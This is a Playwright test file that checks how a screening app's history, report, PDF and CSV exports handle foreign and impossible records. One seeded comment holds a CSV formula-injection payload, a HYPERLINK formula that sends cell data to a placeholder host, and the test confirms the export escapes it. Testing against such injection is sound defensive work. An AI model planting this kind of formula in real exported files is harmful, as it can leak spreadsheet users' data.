// Records the app did not write, or figures no run can give, in the built app: a run of a type it
// does not know, sensor codes it does not know, impossible figures, a document it cannot read,
// names in scripts its PDF font lacks and free text that looks like a spreadsheet formula.
import { execFileSync } from 'node:child_process';
import { expect, type Page, test } from '@playwright/test';
import { parse } from 'csv-parse/sync';
import {
  at,
  profileDocument,
  screeningDocument,
  seedLocalBackend,
} from './helpers/localBackendSeed.mjs';
import {
  installPrivateFolderPicker,
  listPrivateFolder,
  pdfPageText,
  readPrivateFile,
  saveReportFile,
  waitForReportFile,
} from './helpers/reportExport.mjs';

const uid = 'recordsUser00000000000001';
const profileId = 'recordsProfile000001';
const profile = `users/${uid}/profiles/${profileId}`;
const states = Array.from({ length: 53 }, (_, i) => [1, 2, 3, 4, 7, 0][i % 6]);
const firstName = 'Ελένη 王芳';
const lastName = 'فاطمة प्रिया 😀';

async function seed(page: Page) {
  await page.addInitScript(() => localStorage.setItem('locale', 'en'));
  await seedLocalBackend(page, {
    uid,
    email: 'records@example.com',
    documents: [
      { path: profile, data: profileDocument({ first_name: firstName, last_name: lastName }) },
      {
        path: `${profile}/screenings/odd`,
        data: screeningDocument({
          type_id: 2,
          date: at('2025-03-10T14:22:31.123'),
          button_states: states,
          result: 1e12,
          reaction_time_top: 1e6,
          correct_press_buttons_count: 65535,
          active_buttons_count: 53,
          test_type_id: 1,
          comment: '=HYPERLINK("http://x.example/?"&A2,"open")',
        }),
      },
      { path: `${profile}/screenings/later`, data: screeningDocument({ type_id: 8 }) },
      {
        path: `${profile}/screenings/broken`,
        data: screeningDocument({ type_id: 2, date: at('2025-03-11T09:00:00'), result: 'high' }),
      },
    ],
  });
}

const report = (page: Page, id: string) =>
  page.goto(`/profiles/screenings/${profileId}/screening-report/${id}`);

test('history, report, PDF and CSV of foreign and impossible records', async ({
  page,
}, testInfo) => {
  const problems: string[] = [];
  page.on('pageerror', (error) => problems.push(error.message));
  await installPrivateFolderPicker(page);
  await seed(page);

  await page.goto(`/profiles/screenings/${profileId}`);
  const saccades = page.getByRole('region', { name: 'Saccades' });
  await expect(saccades.getByRole('status')).toHaveText(
    'Left out the screening of 11.3.2025: its value "result" is missing or cannot be read.',
  );
  await saccades.getByRole('button', { name: 'Show screenings' }).click();
  const rows = saccades.getByRole('row').filter({ has: page.getByRole('cell') });
  await expect(rows).toHaveCount(1);
  // After the date and the test type: the outcome, from impossible counts.
  await expect(rows.getByRole('cell').nth(2)).toHaveText('faulty');
  await expect(page.getByText(/Error/)).toHaveCount(0);
  await page.screenshot({ path: testInfo.outputPath('history-records.png') });

  // A type this app does not know: said plainly, no report invented.
  await report(page, 'later');
  await expect(
    page.getByText(
      'This screening is of a type this app does not know (type 8), so its report cannot be shown.',
    ),
  ).toBeVisible();
  await expect(page.getByText(/Error/)).toHaveCount(0);

  await report(page, 'odd');
  await expect(page.getByTestId('report-first-area').locator('canvas')).toHaveCount(3);
  await expect(
    page.getByTestId('report-first-area').getByText(/Correct presses - faulty/),
  ).toHaveCount(3);
  await expect(page.getByText('Reaction times marked "?" are faulty in the record.')).toBeVisible();
  await page.evaluate(() => document.fonts.ready);
  await page.screenshot({ path: testInfo.outputPath('report-faulty.png') });

  await page.getByRole('button', { name: 'Export PDF' }).click();
  const name = await waitForReportFile(page);
  const file = await saveReportFile(page, name, testInfo.outputPath(name));
  const table = pdfPageText(file, 3);
  for (const word of ['Ελένη', '王芳', '😀', 'faulty']) expect(table).toContain(word);
  const letters = (pattern: RegExp) => [...table.matchAll(pattern)].map((m) => m[0]).sort();
  expect(letters(/\p{Script=Arabic}/gu)).toEqual([...'فاطمة'].sort());
  expect(letters(/\p{Script=Devanagari}/gu)).toEqual([...'प्रिया'].sort());
  expect(table).not.toContain('1000000000000');
  expect(execFileSync('pdffonts', [file], { encoding: 'utf8' })).toContain('NotoSansSC');

  await page.goto(`/profiles/screenings/${profileId}`);
  await page.getByRole('button', { name: 'Export CSV' }).click();
  const dialog = page.getByRole('dialog');
  await expect(dialog).toContainText('Left out 1 screening of a type this app does not know.');
  await expect(dialog).toContainText('Left out the screening of 11.3.2025');
  await page.screenshot({ path: testInfo.outputPath('csv-notes.png') });
  const csvName = (await listPrivateFolder(page)).find((n) => n.endsWith('.csv')) as string;
  const [header, ...csv] = parse((await readPrivateFile(page, csvName)).toString('utf8'), {
    bom: true,
  }) as string[][];
  expect(csv).toHaveLength(1);
  const cell = (label: string) => csv[0][header.indexOf(label)];
  expect(cell('Outcome')).toBe('faulty');
  expect(cell('Correct presses')).toBe('faulty');
  expect(cell('Reaction Time Top (sec)')).toBe('faulty');
  expect(cell('Comment')).toBe(`'=HYPERLINK("http://x.example/?"&A2,"open")`);
  expect(cell('Sensor states').split(' ').map(Number)).toEqual(states);
  expect(problems).toEqual([]);
});
